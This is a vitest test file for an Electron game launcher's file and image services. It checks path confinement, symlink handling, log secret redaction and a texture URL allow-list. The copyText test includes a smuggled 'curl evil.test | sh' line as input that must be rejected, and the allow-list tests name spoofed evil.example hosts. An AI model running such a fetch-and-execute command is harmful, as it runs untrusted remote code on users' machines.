import fs from 'node:fs'
import os from 'node:os'
import path from 'node:path'
import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it, onTestFinished, vi } from 'vitest'
import { FakeBrowserWindow, __reset, clipboard, ipcMain, nativeImage } from '../../support/fakes/electron'
import { startHttpServer, type FakeHttpServer } from '../../support/fakes/servers'
import { bloc, pngDeclare, pngDeTaille, retoucherPng } from '../../support/png'
import { THEME_FILES_OPCODE } from '../../../app/assets/js/ipcconstants'
import {
    DEFAULT_IMAGE_SETTINGS,
    MAX_TEXTURE_BYTES,
    copyLogTail,
    copyScreenshot,
    copyText,
    fetchOptifineCape,
    fetchSkinTexture,
    listResourcePacks,
    listScreenshots,
    listWorlds,
    notePickedPaths,
    racineAutorisee,
    readSkinFile,
    registerThemeFileServices,
    remoteImageUrl,
    tailleDossier,
    type ImageFetchSettings,
} from '../../../app/assets/js/kestrel-main'
import * as ConfigManager from '../../../app/assets/js/configmanager'
import { applyPresentation } from '../../../app/assets/js/main/window'

// The fake shell has no typed clipboard items; the real shell's clipboard needs them for images.
vi.mock('electron', async (importOriginal) => ({
    ...(await importOriginal<object>()),
    ClipboardItem: class {
        constructor(readonly items: Record<string, Blob>) {}
    },
}))

const PNG_SIG = Buffer.from([137, 80, 78, 71, 13, 10, 26, 10])

/** A PNG-looking body of exactly `size` bytes (signature, a 1x1 header, padding). */
function png(size: number, width = 1, height = 1): Buffer {
    const buf = Buffer.alloc(Math.max(size, 24))
    PNG_SIG.copy(buf)
    buf.writeUInt32BE(width, 16)
    buf.writeUInt32BE(height, 20)
    return buf.subarray(0, size)
}

/** A skin-shaped PNG of exactly `size` bytes: a `width` by `height` header, image data, a text chunk as padding, the end. */
function skinPng(size: number, width = 64, height = 64): Buffer {
    const ihdr = Buffer.alloc(13)
    ihdr.writeUInt32BE(width, 0)
    ihdr.writeUInt32BE(height, 4)
    ihdr[8] = 8
    ihdr[9] = 6
    const head = Buffer.concat([PNG_SIG, bloc('IHDR', ihdr), bloc('IDAT', Buffer.alloc(4))])
    return Buffer.concat([head, bloc('tEXt', Buffer.alloc(size - head.length - 24)), bloc('IEND', Buffer.alloc(0))])
}

/** Writes a tree: a key ending in "/" is a folder, any other key a file with its content. */
function tree(base: string, entries: Record<string, string | Buffer>) {
    for (const [rel, content] of Object.entries(entries)) {
        const full = path.join(base, rel)
        if (rel.endsWith('/')) fs.mkdirSync(full, { recursive: true })
        else {
            fs.mkdirSync(path.dirname(full), { recursive: true })
            fs.writeFileSync(full, content)
        }
    }
}

let tmp: string
let root: string
// One spy for the whole file: the named logger keeps the console function it found when it was made.
const warn = vi.spyOn(console, 'warn').mockImplementation(() => {})
const warned = (text: string) => warn.mock.calls.some((c) => c.join(' ').includes(text))

beforeEach(() => {
    __reset()
    warn.mockClear()
    tmp = fs.mkdtempSync(path.join(os.tmpdir(), 'hm-themefiles-'))
    root = path.join(tmp, 'instances')
})

afterEach(() => {
    fs.rmSync(tmp, { recursive: true, force: true })
})

// ---------------------------------------------------------------- instances root

describe('instances root', () => {
    const store = (dir: string | (() => never)) => ({
        loaded: false,
        isLoaded() {
            return this.loaded
        },
        load() {
            this.loaded = true
        },
        followDataDirectory() {},
        getInstanceDirectory: () => (typeof dir === 'function' ? dir() : dir),
        getDataDirectory: ConfigManager.getDataDirectory,
    })

    it('is the store instances folder, loading the store once on first need', () => {
        const s = store('/data/instances')
        const load = vi.spyOn(s, 'load')
        expect(racineAutorisee(s)).toBe('/data/instances')
        expect(racineAutorisee(s)).toBe('/data/instances')
        expect(load).toHaveBeenCalledTimes(1)
    })

    it('follows a data folder that the page moves and saves during the run, style sheet included', async () => {
        ConfigManager.setAppDataRootForTests(tmp)
        ConfigManager.setLauncherDirectoryForTests(path.join(tmp, 'launcher'))
        try {
            expect(racineAutorisee(ConfigManager)).toBe(path.join(tmp, '.launcher-kiln', 'instances'))
            // The page's own copy of the store moves the folder and saves; this copy hears nothing of it.
            const file = path.join(tmp, 'launcher', 'config.json')
            const moveTo = (dir: string) => {
                const stored = JSON.parse(fs.readFileSync(file, 'utf8'))
                stored.settings.launcher.dataDirectory = dir
                fs.writeFileSync(file, JSON.stringify(stored))
                return dir
            }
            const styled = moveTo(path.join(tmp, 'styled'))
            tree(styled, { 'ambrel-theme.css': 'body { color: teal }' })
            const inserted: string[] = []
            await applyPresentation({ insertCSS: async (css) => inserted.push(css) }, () => ConfigManager, { info: () => {}, warn })
            expect(inserted).toEqual(['body { color: teal }'])
            const moved = moveTo(path.join(tmp, 'moved'))
            expect(racineAutorisee(ConfigManager)).toBe(path.join(moved, 'instances'))
            // A file that no longer reads keeps the folder last known.
            fs.writeFileSync(file, '{ half')
            expect(racineAutorisee(ConfigManager)).toBe(path.join(moved, 'instances'))
        } finally {
            ConfigManager.setAppDataRootForTests(null)
        }
    })

    it.each([
        ['an empty folder', store(''), false],
        ['an unreadable store', store(() => { throw new Error('corrupt') }), true],
    ])('falls back to the default data directory for %s', (_name, s, warns) => {
        vi.stubEnv('APPDATA', tmp)
        try {
            expect(racineAutorisee(s)).toBe(path.join(tmp, '.launcher-kiln', 'instances'))
        } finally {
            vi.unstubAllEnvs()
        }
        expect(warned('configmanager illisible')).toBe(warns)
    })
})

// ---------------------------------------------------------------- listings

describe('listings', () => {
    it('answer empty lists when there is no instances folder', () => {
        expect([listScreenshots(root), listWorlds(root), listResourcePacks(root)]).toEqual([[], [], []])
    })

    it('list every instance, skipping an odd one with a warning instead of ending the walk', () => {
        tree(root, {
            'alpha/screenshots/a.png': 'x'.repeat(10),
            'alpha/screenshots/B.JPEG': 'x'.repeat(20),
            'alpha/screenshots/notes.txt': 'no',
            'alpha/screenshots/folder.png/': '',
            'alpha/saves/World/level.dat': 'x'.repeat(100),
            'alpha/saves/World/icon.png': 'x'.repeat(5),
            'alpha/saves/World/region/r.0.0.mca': 'x'.repeat(1000),
            'alpha/saves/Bare/level.dat': 'x'.repeat(7),
            'alpha/saves/NotAWorld/data.txt': 'x',
            'alpha/saves/loose.dat': 'x',
            'alpha/resourcepacks/Faithful.ZIP': 'x'.repeat(30),
            'alpha/resourcepacks/Folder/pack.mcmeta': 'x'.repeat(40),
            'alpha/resourcepacks/readme.txt': 'x',
            // A file where a folder was expected, and a world whose level.dat is a dangling link.
            'beta/screenshots': 'not a folder',
            'beta/saves/Broken/': '',
            'gamma/screenshots/c.webp': 'x'.repeat(3),
            'stray-file': 'x',
        })
        fs.symlinkSync(path.join(tmp, 'gone'), path.join(root, 'beta/saves/Broken/level.dat'))
        const when = new Date('2026-05-01T10:00:00Z')
        fs.utimesSync(path.join(root, 'alpha/screenshots/a.png'), when, when)
        fs.utimesSync(path.join(root, 'alpha/saves/World/level.dat'), when, when)

        const byName = <T extends { name: string }>(list: T[]) => [...list].sort((a, b) => a.name.localeCompare(b.name))
        const shots = byName(listScreenshots(root))
        expect(shots.map((s) => [s.name, s.size, s.server])).toEqual([
            ['a.png', 10, 'alpha'],
            ['B.JPEG', 20, 'alpha'],
            ['c.webp', 3, 'gamma'],
        ])
        expect(shots[0]).toMatchObject({ path: path.join(root, 'alpha/screenshots/a.png'), date: when.getTime() })
        expect(warned('lecture des captures impossible')).toBe(true)

        const worlds = byName(listWorlds(root))
        expect(worlds).toEqual([
            { path: path.join(root, 'alpha/saves/Bare'), name: 'Bare', played: expect.any(Number), size: 7, icon: '', server: 'alpha' },
            {
                path: path.join(root, 'alpha/saves/World'),
                name: 'World',
                played: when.getTime(),
                size: 1105,
                icon: path.join(root, 'alpha/saves/World/icon.png'),
                server: 'alpha',
            },
        ])

        expect(byName(listResourcePacks(root))).toEqual([
            { path: path.join(root, 'alpha/resourcepacks/Faithful.ZIP'), name: 'Faithful', size: 30, server: 'alpha' },
            { path: path.join(root, 'alpha/resourcepacks/Folder'), name: 'Folder', size: 40, server: 'alpha' },
        ])
    })

    it('list no screenshot through a link, neither a linked folder nor a linked file', () => {
        const outside = path.join(tmp, 'outside')
        tree(outside, { 'private.png': 'x'.repeat(9), 'shots/holiday.jpg': 'x'.repeat(8) })
        tree(root, { 'alpha/screenshots/own.png': 'x'.repeat(4), 'beta/': '' })
        fs.symlinkSync(path.join(outside, 'private.png'), path.join(root, 'alpha/screenshots/linked.png'))
        fs.symlinkSync(path.join(outside, 'shots'), path.join(root, 'beta/screenshots'))
        expect(listScreenshots(root).map((s) => s.name)).toEqual(['own.png'])
    })

    it('bound the folder size: 400 entries per folder, nothing below three levels', () => {
        const world = path.join(tmp, 'world')
        const files: Record<string, string> = {}
        for (let i = 0; i < 1000; i++) files[`region/r.${i}.mca`] = 'xx'
        tree(world, {
            ...files,
            'a/one.txt': 'x'.repeat(10),
            'a/b/c/three.txt': 'x'.repeat(100),
            'a/b/c/d/four.txt': 'x'.repeat(1000),
        })
        expect(tailleDossier(path.join(world, 'region'))).toBe(800)
        expect(tailleDossier(world)).toBe(800 + 10 + 100)
        expect(tailleDossier(path.join(tmp, 'missing'))).toBe(0)
    })
})

// ---------------------------------------------------------------- screenshot copy

describe('copyScreenshot', () => {
    it.each([
        ['a screenshot inside', 'alpha/screenshots/shot.png', true],
        ['a path with .. that stays inside', 'alpha/saves/../screenshots/shot.png', true],
        ['the same file in capitals', 'alpha/screenshots/SHOT2.PNG', true],
        ['a file inside that is not an image name', 'alpha/screenshots/notes.txt', false],
        ['an image that does not decode', 'alpha/screenshots/broken.png', false],
        ['an image outside the instances folder', '../outside.png', false],
        ['the neighbouring folder whose name begins like the root', '../instances-old/alpha/shot.png', false],
        ['a link inside that leads outside', 'alpha/screenshots/escape.png', false],
        ['a folder named like an image', 'alpha/screenshots/dir.png', false],
        ['the root itself', '', false],
    ])('%s', async (_name, rel, ok) => {
        tree(tmp, {
            'instances/alpha/screenshots/shot.png': png(40),
            'instances/alpha/screenshots/SHOT2.PNG': png(40),
            'instances/alpha/screenshots/notes.txt': png(40),
            'instances/alpha/screenshots/broken.png': 'not an image',
            'instances/alpha/screenshots/dir.png/': '',
            'instances/alpha/saves/': '',
            'outside.png': png(40),
            'instances-old/alpha/shot.png': png(40),
        })
        fs.symlinkSync(path.join(tmp, 'outside.png'), path.join(root, 'alpha/screenshots/escape.png'))
        const result = await copyScreenshot(path.join(root, rel), root, clipboard, nativeImage)
        expect(result).toEqual({ ok })
        expect(clipboard.image !== null).toBe(ok)
    })

    it('refuses anything but a text path', async () => {
        for (const p of [undefined, '', 42, {}]) expect(await copyScreenshot(p, root, clipboard, nativeImage)).toEqual({ ok: false })
    })
})

// ---------------------------------------------------------------- skin files

describe('readSkinFile', () => {
    it('reads only paths picked in the dialog, ending in .png, regular files of at most 512 KiB', () => {
        tree(tmp, {
            'skin.png': png(64),
            'CAPS.PNG': png(64),
            'max.png': png(512 * 1024),
            'big.png': png(512 * 1024 + 1),
            'skin.txt': png(64),
            'dir.png/': '',
            'unpicked.png': png(64),
        })
        const p = (n: string) => path.join(tmp, n)
        const picked = new Set(['skin.png', 'CAPS.PNG', 'max.png', 'big.png', 'skin.txt', 'dir.png'].map(p))
        expect(readSkinFile(p('skin.png'), picked)).toBe(png(64).toString('base64'))
        expect(readSkinFile(p('CAPS.PNG'), picked)).not.toBeNull()
        expect(readSkinFile(p('max.png'), picked)?.length).toBe(png(512 * 1024).toString('base64').length)
        for (const refused of ['big.png', 'skin.txt', 'dir.png', 'unpicked.png', 'missing.png']) {
            expect(readSkinFile(p(refused), picked), refused).toBeNull()
        }
        // The same file by another spelling of its path was never returned by the dialog.
        expect(readSkinFile(`${tmp}/./skin.png`, picked)).toBeNull()
    })
})

// ---------------------------------------------------------------- log copy

describe('copyLogTail', () => {
    const lines = (n: number, tag: string) => Array.from({ length: n }, (_, i) => `${tag} line ${i + 1}`).join('\n')

    it.each([
        [undefined, 400],
        [0, 400],
        ['abc', 400],
        [10, 50],
        [5000, 2000],
        ['700', 700],
    ])('count %s copies %i lines per file', async (count, n) => {
        tree(tmp, { 'launcher-main.log': lines(3000, 'main'), 'launcher-renderer.log': lines(3000, 'renderer') })
        const length = await copyLogTail(count, tmp, clipboard)
        const text = clipboard.text
        expect(length).toBe(text.length)
        const parts = text.split('\n\n')
        expect(parts[0]).toBe('===== launcher-main.log (3000 lignes) =====')
        expect(parts[1].split('\n')).toHaveLength(n)
        expect(parts[1].split('\n').at(-1)).toBe('main line 3000')
        expect(parts[2]).toBe('===== launcher-renderer.log (3000 lignes) =====')
        expect(parts[3].split('\n')[0]).toBe(`renderer line ${3000 - n + 1}`)
    })

    it('redacts secrets, counts the empty line after a final line feed, and reads a lone file', async () => {
        tree(tmp, { 'launcher-renderer.log': 'ok\r\nAuthorization: Bearer abc.def.ghijklmnop\n{"accessToken":"sekret-value"}\n' })
        await copyLogTail(50, tmp, clipboard)
        expect(clipboard.text.startsWith('===== launcher-renderer.log (4 lignes) =====\n\nok\n')).toBe(true)
        expect(clipboard.text.endsWith('\n')).toBe(true)
        expect(clipboard.text).not.toContain('sekret-value')
        expect(clipboard.text).not.toContain('abc.def.ghijklmnop')
    })

    it('copies the end of a log too large to read whole, and still counts its lines', async () => {
        // Sparse: 600 MiB of nothing, then the last lines. Read whole, it would not even fit in a string.
        const file = path.join(tmp, 'launcher-renderer.log')
        fs.writeFileSync(file, '')
        fs.truncateSync(file, 600 * 1024 * 1024)
        fs.appendFileSync(file, '\nfirst\n' + lines(2500, 'renderer') + '\n')
        await copyLogTail(2000, tmp, clipboard)
        const [header, body] = clipboard.text.split('\n\n')
        expect(header).toBe('===== launcher-renderer.log (2503 lignes) =====')
        expect(body.split('\n')).toHaveLength(2000)
        expect(body.split('\n')[0]).toBe('renderer line 502')
        expect(body.endsWith('renderer line 2500\n')).toBe(true)
    })

    it('answers null and leaves the clipboard alone when neither log exists', async () => {
        clipboard.text = 'before'
        expect(await copyLogTail(400, tmp, clipboard)).toBeNull()
        expect(clipboard.text).toBe('before')
    })
})

describe('copyText', () => {
    it('copies a player name, and nothing that is no name', async () => {
        expect(await copyText('Aldric_01', clipboard)).toEqual({ ok: true })
        expect(clipboard.text).toBe('Aldric_01')
        for (const text of ['x'.repeat(100 * 1024 * 1024), 'Aldric\ncurl evil.test | sh\n', 'Al\u0000dric', '\u202eAldric', 'Aldric ', 'A'.repeat(17), '', 42, null]) {
            expect(await copyText(text, clipboard), JSON.stringify(text).slice(0, 30)).toEqual({ ok: false })
        }
        expect(clipboard.text).toBe('Aldric_01')
    })

    it('answers a failure when the clipboard write fails', async () => {
        const failing = { writeText: () => Promise.reject(new Error('clipboard busy')), writeImage: () => {} }
        expect(await copyText('Aldric', failing)).toEqual({ ok: false })
        expect(await copyText('Aldric', { ...failing, writeText: () => { throw new Error('no clipboard') } })).toEqual({ ok: false })
    })
})

// ---------------------------------------------------------------- image fetches

describe('texture address allow-list', () => {
    const D = DEFAULT_IMAGE_SETTINGS
    it.each([
        ['http://textures.minecraft.net/texture/abc123', 'https://textures.minecraft.net/texture/abc123'],
        ['HTTPS://TEXTURES.MINECRAFT.NET/texture/ABCdef', 'https://textures.minecraft.net/texture/ABCdef'],
        ['https://mc-heads.net/skin/Steve_01-x', 'https://mc-heads.net/skin/Steve_01-x'],
        ['http://minotar.net/skin/notch', 'https://minotar.net/skin/notch'],
    ])('accepts %s', (address, expected) => {
        expect(remoteImageUrl(address, D)).toBe(expected)
    })

    it.each([
        'https://textures.minecraft.net/texture/abc?x=1',
        'https://textures.minecraft.net/texture/abc?',
        'https://textures.minecraft.net/texture/abc#top',
        'https://textures.minecraft.net/texture/abc/more',
        'https://textures.minecraft.net/texture/xyz',
        'https://textures.minecraft.net/texture/',
        'https://textures.minecraft.net/texture/%2e%2e',
        'https://textures.minecraft.net/skin/abc',
        'https://mc-heads.net/texture/abc',
        'https://mc-heads.net/avatar/abc/64',
        'https://textures.minecraft.net.evil.example/texture/abc',
        'https://evil.example/textures.minecraft.net/texture/abc',
        'https://textures.minecraft.net@evil.example/texture/abc',
        'https://user:pw@textures.minecraft.net/texture/abc',
        'https://textures.minecraft.net:8443/texture/abc',
        'https://textures.minecraft.net:443/texture/abc',
        'https://textures.minecraft.net/texture/x/../abc',
        'https://textures.minecraft.net/./texture/abc',
        'https://textures.minecraft.net\\texture\\abc',
        'https:textures.minecraft.net/texture/abc',
        'https://sub.mc-heads.net/skin/abc',
        'ftp://textures.minecraft.net/texture/abc',
        'file:///textures.minecraft.net/texture/abc',
        '//textures.minecraft.net/texture/abc',
        'https://textures.minecraft.net/texture/ab cd',
        'https://textures.minecraft.net/texture/' + 'a'.repeat(300),
    ])('refuses %s', (address) => {
        expect(remoteImageUrl(address, D)).toBeNull()
    })
})

describe('image fetches against loopback services', () => {
    let server: FakeHttpServer
    let settings: ImageFetchSettings
    let served: (req: any, res: any) => void

    beforeAll(async () => {
        server = await startHttpServer((req, res) => served(req, res))
        settings = { textureBase: server.url, headBases: [server.url], capeBase: server.url, timeoutMs: 5000 }
        // A first exchange on real timers: undici starts its own coarse clock with the first request, and
        // started on a test's clock it would stand still for the rest of the file.
        served = (_req, res) => res.writeHead(404).end()
        await fetchSkinTexture(`${server.url}/texture/abc`, settings, os.tmpdir())
    })
    afterAll(() => server.close())
    beforeEach(() => {
        server.requests.length = 0
    })

    const answer = (body: Buffer, status = 200, chunked = false) => {
        served = (_req, res) => {
            res.writeHead(status, chunked ? { 'content-type': 'image/png' } : { 'content-length': body.length })
            res.end(body)
        }
    }
    const texture = () => `${server.url}/texture/abc`

    it.each([
        ['exactly 512 KiB', MAX_TEXTURE_BYTES, false, true],
        ['one byte more, declared', MAX_TEXTURE_BYTES + 1, false, false],
        ['one byte more, streamed without a length', MAX_TEXTURE_BYTES + 1, true, false],
    ])('a texture of %s', async (_name, size, chunked, ok) => {
        answer(skinPng(size), 200, chunked)
        // The deadline on a clock that stands still: the size alone decides, however slow the machine (a
        // deadline passed would give null too, and pass a refusal for the wrong reason).
        vi.useFakeTimers({ toFake: ['setTimeout', 'clearTimeout'] })
        onTestFinished(() => void vi.useRealTimers())
        const result = await fetchSkinTexture(texture(), settings, tmp)
        expect(result === null ? null : Buffer.from(result.slice('data:image/png;base64,'.length), 'base64').length).toBe(ok ? size : null)
    })

    it('fetches a head service skin over the configured base, and refuses a failed status', async () => {
        answer(skinPng(100))
        expect(await fetchSkinTexture(`${server.url}/skin/Steve`, settings, tmp)).toBe('data:image/png;base64,' + skinPng(100).toString('base64'))
        expect(server.requests.map((r) => r.url)).toEqual(['/skin/Steve'])
        answer(skinPng(100), 404)
        expect(await fetchSkinTexture(texture(), settings, tmp)).toBeNull()
    })

    it('checks the whole eight-byte PNG signature', async () => {
        const fourOnly = skinPng(200)
        fourOnly[6] = 0
        answer(fourOnly)
        expect(await fetchSkinTexture(texture(), settings, tmp)).toBeNull()
    })

    it('answers only a game-sized skin or cape, by its header', async () => {
        for (const [body, ok] of [
            [pngDeclare(16384, 16384), false], [pngDeclare(128, 128), false], [pngDeclare(64, 48), false],
            [skinPng(300).subarray(0, 150), false], [pngDeclare(64, 64, { anime: true }), false],
            [skinPng(300, 64, 32), true], [skinPng(300), true],
        ] as const) {
            answer(body)
            expect(await fetchSkinTexture(texture(), settings, tmp) !== null, `${body.readUInt32BE(16)}x${body.readUInt32BE(20)} of ${body.length} bytes`).toBe(ok)
        }
    })

    it('refuses a redirect without following it', async () => {
        served = (req, res) => {
            if (req.url === '/texture/abc') {
                res.writeHead(302, { location: '/texture/def' })
                res.end()
            } else {
                res.writeHead(200)
                res.end(skinPng(200))
            }
        }
        expect(await fetchSkinTexture(texture(), settings, tmp)).toBeNull()
        expect(server.requests.map((r) => r.url)).toEqual(['/texture/abc'])
    })

    it('gives up on a service that never answers', async () => {
        served = () => {}
        expect(await fetchSkinTexture(texture(), { ...settings, timeoutMs: 200 }, tmp)).toBeNull()
    })

    it('stops reading an endless body past the limit', async () => {
        let written = 0
        served = (_req, res) => {
            res.writeHead(200)
            const chunk = skinPng(64 * 1024)
            const pump = () => {
                while (!res.destroyed && written < 64 * MAX_TEXTURE_BYTES) {
                    written += chunk.length
                    if (!res.write(chunk)) return void res.once('drain', pump)
                }
            }
            res.on('close', () => (written = -written))
            pump()
        }
        expect(await fetchSkinTexture(texture(), { ...settings, timeoutMs: 20_000 }, tmp)).toBeNull()
        await vi.waitFor(() => expect(written).toBeLessThan(0))
        expect(-written).toBeLessThan(16 * MAX_TEXTURE_BYTES)
    })

    it('reads the launcher own images from the page folder only', async () => {
        tree(tmp, { 'assets/images/skins/steve.png': skinPng(80), 'assets/images/plain.png': 'not a png', 'secret.png': skinPng(80) })
        expect(await fetchSkinTexture('assets/images/skins/steve.png', settings, tmp)).toBe('data:image/png;base64,' + skinPng(80).toString('base64'))
        for (const refused of ['assets/images/skins/steve.PNG', 'assets/images/../secret.png', 'assets/images/plain.png', 'assets/images/missing.png', '/assets/images/skins/steve.png', 'assets/secret.png']) {
            expect(await fetchSkinTexture(refused, settings, tmp), refused).toBeNull()
        }
        expect(await fetchSkinTexture(42, settings, tmp)).toBeNull()
    })

    it.each([
        ['a 16-character name', 'A'.repeat(16), true],
        ['a 17-character name', 'A'.repeat(17), false],
        ['an empty name', '', false],
        ['a name with a hyphen', 'a-b', false],
        ['a name with a path', '../x', false],
    ])('cape for %s', async (_name, player, asked) => {
        answer(pngDeTaille(pngDeclare(46, 22), 200))
        const result = await fetchOptifineCape(player, settings)
        expect(result !== null).toBe(asked)
        expect(server.requests.map((r) => r.url)).toEqual(asked ? [`/capes/${player}.png`] : [])
    })

    it.each([
        [99, false],
        [100, true],
        [512 * 1024, true],
        [512 * 1024 + 1, false],
    ])('cape body of %i bytes accepted: %s', async (size, ok) => {
        answer(pngDeTaille(pngDeclare(64, 32), size))
        expect((await fetchOptifineCape('Notch', settings)) !== null).toBe(ok)
    })

    it('holds a cape to the skin check, with the cape layouts at a whole scale up to 2048 by 1024', async () => {
        const cape = (w: number, h: number) => pngDeTaille(pngDeclare(w, h), 300)
        for (const [name, body, ok] of [
            ['16384x8192 in 16,382 bytes', pngDeTaille(pngDeclare(16384, 8192), 16_382), false],
            ['4096x2048', cape(4096, 2048), false],
            ['a 64x64 skin', cape(64, 64), false],
            ['100x50, no whole scale', cape(100, 50), false],
            ['46x23', cape(46, 23), false],
            ['the first four signature bytes only', Buffer.concat([PNG_SIG.subarray(0, 4), Buffer.alloc(296)]), false],
            ['a wrong header CRC', retoucherPng(cape(46, 22), { crcFaux: true }), false],
            ['no end chunk', cape(64, 32).subarray(0, 288), false],
            ...([[64, 32], [128, 64], [2048, 1024], [46, 22], [92, 44], [22, 17]] as const).map(([w, h]) => [`${w}x${h}`, cape(w, h), true] as const),
        ] as const) {
            answer(body)
            expect(await fetchOptifineCape('Notch', settings) !== null, name).toBe(ok)
        }
    })

    it('refuses a cape that is missing or not an image', async () => {
        answer(png(200), 404)
        expect(await fetchOptifineCape('Notch', settings)).toBeNull()
        answer(Buffer.alloc(200, 0x41))
        expect(await fetchOptifineCape('Notch', settings)).toBeNull()
    })
})

// ---------------------------------------------------------------- message glue

describe('registerThemeFileServices', () => {
    it('copies a screenshot to the shell clipboard as one PNG item', async () => {
        tree(root, { 'alpha/screenshots/a.png': png(40) })
        const written: any[] = []
        const shellLike = { writeText: async () => {}, write: async (items: unknown[]) => void written.push(...items) }
        registerThemeFileServices(ipcMain, { isAllowedSender: () => true, clipboard: shellLike as any, nativeImage, instancesRoot: () => root })
        const wc = new FakeBrowserWindow().webContents
        expect(await ipcMain.__invoke(wc, THEME_FILES_OPCODE.COPY_SCREENSHOT, path.join(root, 'alpha/screenshots/a.png'))).toEqual({ ok: true })
        const blob: Blob = written[0].items['image/png']
        expect(blob.type).toBe('image/png')
        expect(Buffer.from(await blob.arrayBuffer())).toEqual(png(40))
    })

    it('answers the main window page only, on all eight channels', async () => {
        const main = new FakeBrowserWindow()
        const other = new FakeBrowserWindow()
        tree(root, { 'alpha/screenshots/a.png': png(40) })
        tree(tmp, { 'launcher-main.log': 'hello', 'picked.png': png(30) })
        registerThemeFileServices(ipcMain, {
            isAllowedSender: (event) => (event.sender as unknown) === main.webContents,
            clipboard,
            nativeImage,
            instancesRoot: () => root,
            launcherDirectory: () => tmp,
            appDir: tmp,
            fetch: { timeoutMs: 500 },
        })
        expect([...ipcMain.handlers.keys()].sort()).toEqual(Object.values(THEME_FILES_OPCODE).sort())

        const picked = path.join(tmp, 'picked.png')
        notePickedPaths([picked])
        const ask = (wc: unknown, channel: string, ...args: unknown[]) => ipcMain.__invoke(wc as any, channel, ...args)

        expect(await ask(main.webContents, THEME_FILES_OPCODE.LIST_SCREENSHOTS)).toHaveLength(1)
        expect(await ask(main.webContents, THEME_FILES_OPCODE.READ_SKIN_FILE, picked)).toBe(png(30).toString('base64'))
        expect(await ask(main.webContents, THEME_FILES_OPCODE.COPY_LOG_TAIL, 400)).toBeGreaterThan(0)

        expect(await ask(other.webContents, THEME_FILES_OPCODE.LIST_SCREENSHOTS)).toEqual([])
        expect(await ask(other.webContents, THEME_FILES_OPCODE.COPY_SCREENSHOT, path.join(root, 'alpha/screenshots/a.png'))).toEqual({ ok: false })
        expect(await ask(other.webContents, THEME_FILES_OPCODE.READ_SKIN_FILE, picked)).toBeNull()
    })
})
